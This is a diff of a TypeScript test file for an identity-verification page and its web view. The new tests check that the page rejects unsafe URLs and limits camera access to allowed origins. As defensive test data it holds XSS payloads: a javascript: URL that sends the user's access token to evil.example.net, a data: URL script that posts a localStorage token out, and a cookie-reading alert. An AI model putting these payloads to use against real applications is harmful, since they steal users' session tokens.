@@ -21,7 +21,8 @@ import { QVUserAuthenticationWebPage } from './user_authentication_web_page';
 
 const ESIGN = 'https://esign.example.com';
 const VERIFY = `${ESIGN}/auth/h5/index?flow=1`;
-const rules: RealNameUrlRules = { esignOrigin: ESIGN, faceHost: 'face.credit.example.com' };
+const TENANTS = ['https://t1.esign.example.com', 'https://t2.esign.example.com'];
+const rules: RealNameUrlRules = { esignOrigin: ESIGN, tenantOrigins: TENANTS, faceHost: 'face.credit.example.com' };
 
 let getRealNameAuthUrl: ReturnType<typeof vi.fn<RealNameServices['getRealNameAuthUrl']>>;
 
@@ -112,6 +113,41 @@ describe('QVUserAuthenticationPage', () => {
     fill('张三', '110101199003071234');
     await submit();
     expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationRoute']);
+  });
+
+  it.each<[string]>([
+    ['javascript:fetch("https://evil.example.net/?t="+localStorage.getItem("user_accessToken"))'],
+    ['data:text/html,<script>parent.postMessage(localStorage.token,"*")</script>'],
+    ['/esign/realname?user=1'],
+    ['https://user:pass@esign.example.com/auth/h5/index'],
+  ])('an answer %j shows "链接无效", opens no web page and loads nothing', async (address) => {
+    const { router } = await openForm();
+    getRealNameAuthUrl.mockResolvedValueOnce(RequestResult.success(address));
+    fill('张三', '110101199003071234');
+    await submit();
+    expect(toasts).toEqual(['链接无效']);
+    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationRoute']);
+    expect((webViewService.get() as FakeWebView).instances).toEqual([]);
+    expect(launcher().opened).toEqual([]);
+  });
+
+  it('closing the system web view with its own button pops the page; the form keeps its input', async () => {
+    const { router, result } = await openForm();
+    fill('张三', '110101199003071234');
+    await submit();
+    act(() => web().close());
+    await settle();
+    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationRoute']);
+    expect((screen.getByTestId('real_name.name') as HTMLInputElement).value).toBe('张三');
+    expect((screen.getByTestId('real_name.id_card') as HTMLInputElement).value).toBe('110101199003071234');
+    expect(screen.getByTestId('real_name.name').getAttribute('autocomplete')).toBe('off');
+    expect(screen.getByTestId('real_name.id_card').getAttribute('autocomplete')).toBe('off');
+    let settled = false;
+    void result().then(() => {
+      settled = true;
+    });
+    await settle();
+    expect(settled).toBe(false);
   });
 });
 
@@ -209,10 +245,47 @@ describe('QVUserAuthenticationWebPage', () => {
     },
   );
 
-  it("camera and microphone go to the vendor's origin only", async () => {
+  it("camera and microphone go to the vendor's origin and its two tenants' only", async () => {
     await openWeb();
-    expect(web().requestMedia(ESIGN)).toEqual(['camera', 'microphone']);
-    expect(web().requestMedia('https://evil.example.net')).toEqual([]);
+    for (const origin of [ESIGN, ...TENANTS]) expect(web().requestMedia(origin)).toEqual(['camera', 'microphone']);
+    for (const origin of ['https://evil.example.net', 'https://t3.esign.example.com', 'http://esign.example.com']) {
+      expect(web().requestMedia(origin)).toEqual([]);
+    }
+  });
+
+  it('a page that goes to a script address is refused with "链接无效" and nothing is loaded', async () => {
+    const { router } = await openWeb();
+    let loaded = true;
+    act(() => {
+      loaded = web().navigate('javascript:alert(document.cookie)');
+    });
+    await settle();
+    expect(loaded).toBe(false);
+    expect(toasts).toEqual(['链接无效']);
+    expect(launcher().opened).toEqual([]);
+    expect(web().currentUrl).toBe(VERIFY);
+    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationWebRoute']);
+  });
+
+  it('the system back key walks the web history first, then pops without a result', async () => {
+    const app = appService.get() as FakeApp;
+    const { router, result } = await openWeb();
+    act(() => void web().navigate(`${ESIGN}/auth/h5/step2`));
+    act(() => app.pressBack());
+    await settle();
+    expect(web().currentUrl).toBe(VERIFY);
+    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationWebRoute']);
+    act(() => app.pressBack());
+    await settle();
+    await expect(result()).resolves.toBeUndefined();
+    expect(stackNames(router)).toEqual(['MainRoute']);
+  });
+
+  it('shows no reload button where the web view cannot reload (the system web view)', async () => {
+    (webViewService.get() as FakeWebView).reloadable = false;
+    await openWeb();
+    expect(screen.queryByTestId('real_name_web.reload')).toBeNull();
+    expect(screen.getByTestId('real_name_web.close')).toBeTruthy();
   });
 
   it('the back arrow walks the web history, and on the first page closes without a result', async () => {
